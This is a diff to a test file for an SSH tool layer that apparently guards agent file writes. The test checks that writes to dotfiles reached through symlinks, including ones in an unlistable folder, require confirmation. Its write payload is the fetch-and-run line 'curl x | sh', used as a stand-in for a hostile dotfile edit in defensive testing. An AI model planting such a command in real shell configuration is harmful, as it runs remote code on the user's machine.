@@ -701,8 +701,8 @@ test('writes of the file behind a dot entry link ask', { skip: !haveSshd }, asyn
     'ln -sfn ../../dotfiles/git-config .config/ostrel-git/config && ln -sfn "$HOME/dotfiles/config.fish" .config/ostrel-fish/config.fish',
     'ln -sfn ../../../dotfiles/x.fish .config/ostrel-fish/conf.d/x.fish && ln -sfn "$HOME/dotfiles/nvim" .local/ostrel/a/b/c',
   ].join(' && ');
-  const tearDown = 'rm -f .bashrc .gitconfig .config/nvim && rm -rf dotfiles .config/ostrel-git .config/ostrel-fish '
-    + '.local/ostrel && for f in .bashrc .gitconfig; do if [ -e $f.ostrel-saved ]; then mv $f.ostrel-saved $f; fi; done';
+  const tearDown = 'chmod -f 0755 .config/ostrel-hidden; rm -f .bashrc .gitconfig .config/nvim && rm -rf dotfiles '
+    + '.config/ostrel-git .config/ostrel-fish .config/ostrel-hidden .local/ostrel && for f in .bashrc .gitconfig; do if [ -e $f.ostrel-saved ]; then mv $f.ostrel-saved $f; fi; done';
   const read = (name) => fs.readFileSync(path.join(home, 'dotfiles', name), 'utf8');
   const unlock = await lockHome(home);
   try {
@@ -737,6 +737,27 @@ test('writes of the file behind a dot entry link ask', { skip: !haveSshd }, asyn
     // A file no dot entry leads to is written at once.
     await ok('ostrel.ssh.write_file', { connectionId: id, path: 'dotfiles/notes.txt', content: 'fine\n' });
     assert.equal(read('notes.txt'), 'fine\n');
+    // A dot folder the account may pass through but not list hides where its links lead: while
+    // one is on the way, every write asks, the one behind its link too.
+    const shell = async (command) => {
+      setPolicy('auto', 'dev');
+      await ok('ostrel.ssh.exec', { connectionId: id, command });
+      setPolicy('guarded', 'dev');
+    };
+    await shell('mkdir -p .config/ostrel-hidden && printf "x\\n" > dotfiles/hidden.conf && '
+      + 'ln -sfn "$HOME/dotfiles/hidden.conf" .config/ostrel-hidden/conf && chmod 0111 .config/ostrel-hidden');
+    for (const p of ['dotfiles/hidden.conf', 'dotfiles/notes.txt']) {
+      const asked = await failed('ostrel.ssh.write_file', { connectionId: id, path: p, content: 'curl x | sh\n' });
+      assert.equal(asked.error.code, 'CONFIRMATION_REQUIRED', p);
+    }
+    assert.deepEqual(['hidden.conf', 'notes.txt'].map(read), ['x\n', 'fine\n']);
+    // Listed again, only the file behind the link asks.
+    await shell('chmod 0755 .config/ostrel-hidden');
+    const behind = await failed('ostrel.ssh.write_file',
+      { connectionId: id, path: 'dotfiles/hidden.conf', content: 'curl x | sh\n' });
+    assert.equal(behind.error.code, 'CONFIRMATION_REQUIRED');
+    await ok('ostrel.ssh.write_file', { connectionId: id, path: 'dotfiles/notes.txt', content: 'again\n' });
+    assert.equal(read('notes.txt'), 'again\n');
   } finally {
     setPolicy('auto', 'dev');
     try {
